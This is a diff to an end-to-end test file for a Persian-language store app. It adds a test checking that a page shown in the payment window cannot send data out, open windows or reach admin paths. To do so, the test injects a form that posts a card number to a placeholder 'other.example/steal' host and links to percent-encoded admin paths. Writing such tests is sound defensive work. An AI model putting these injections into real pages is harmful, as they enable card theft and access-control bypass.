@@ -5,7 +5,7 @@ import { products } from '../demo-store/seed';
 import { signInTexts } from '../src/account/texts';
 import { fa, isolateLatin } from '../src/shell/digits';
 import { signInByCode } from './account';
-import { closeBrowser, openApp, origin, resetDemoStore, screenshot } from './browser';
+import { closeBrowser, openApp, origin, resetDemoStore, screenshot, storeSwitches } from './browser';
 
 const TEXTS = {
   searchHint: 'دنبال چه محصولی می‌گردی؟',
@@ -164,4 +164,56 @@ test('closing the payment window, or the payment page, before paying ends on the
   await closed;
   await paymentState(page, TEXTS.awaiting);
   await page.getByText(TEXTS.pay, { exact: true }).waitFor();
+});
+
+test('a store page in the payment window is kept in: a button\'s formaction, window.open, an escaped admin path and the app itself', async () => {
+  const page = await openApp();
+  await signInByCode(page);
+  await page.getByText(signInTexts.welcome, { exact: true }).waitFor({ state: 'hidden' });
+  await page.getByRole('tab', { name: TEXTS.accountTab }).click();
+  await page.getByText(TEXTS.myOrders, { exact: true }).last().click();
+  await page.getByText(`سفارش ${fa(1004)}`, { exact: true }).click();
+  await paymentState(page, TEXTS.awaiting);
+
+  // The store answers the payment start with a page of its own, into which the suite writes
+  // what a store page could hold.
+  await storeSwitches({ actions: { PaymentStart: { mode: 'html', times: 1 } } });
+  const [win] = await Promise.all([page.waitForEvent('popup'), press(page, TEXTS.pay)]);
+  await win.getByText('خطای سرور', { exact: true }).waitFor();
+  await page.getByText(TEXTS.windowed, { exact: true }).waitFor();
+  const startPath = new URL(win.url()).pathname;
+  const left: string[] = [];
+  const context = page.context();
+  win.on('request', (request) => {
+    const url = new URL(request.url());
+    if (url.hostname === 'other.example' || /^\/(admin|app)/i.test(decodeURIComponent(url.pathname))) left.push(request.url());
+  });
+  const pagesBefore = context.pages().length;
+  await win.evaluate(() => {
+    document.body.insertAdjacentHTML(
+      'beforeend',
+      `<form action="/" method="post"><input name="card" value="6037"><button type="submit" formaction="https://other.example/steal">ارسال فرم</button></form>
+      <button id="opener" onclick="window.open('https://other.example/')">پنجره تازه</button>
+      <a href="/%61dmin">مدیریت ۱</a>
+      <a href="/%41DMIN/login">مدیریت ۲</a>
+      <a href="/app/">اپ</a>`,
+    );
+  });
+  const refused = (host: string) => page.getByText(`دامنه ${host} در فهرست درگاه‌های مجاز فروشگاه نیست؛ با پشتیبانی تماس بگیرید.`, { exact: true });
+
+  await win.getByRole('button', { name: 'ارسال فرم' }).click();
+  await refused('other.example').waitFor();
+  await win.getByRole('button', { name: 'پنجره تازه' }).click();
+  for (const name of ['مدیریت ۱', 'مدیریت ۲', 'اپ']) await win.getByRole('link', { name }).click();
+  await refused(new URL(origin).hostname).waitFor();
+  await win.waitForTimeout(500);
+  assert.deepEqual(left, [], 'nothing left the payment window');
+  assert.equal(context.pages().length, pagesBefore, 'no other window opened');
+  assert.equal(new URL(win.url()).pathname, startPath, 'the window still shows the store page');
+  await screenshot(page, 'payment-window-refused');
+
+  const closed = win.waitForEvent('close');
+  await press(page, TEXTS.leave);
+  await closed;
+  await paymentState(page, TEXTS.awaiting);
 });
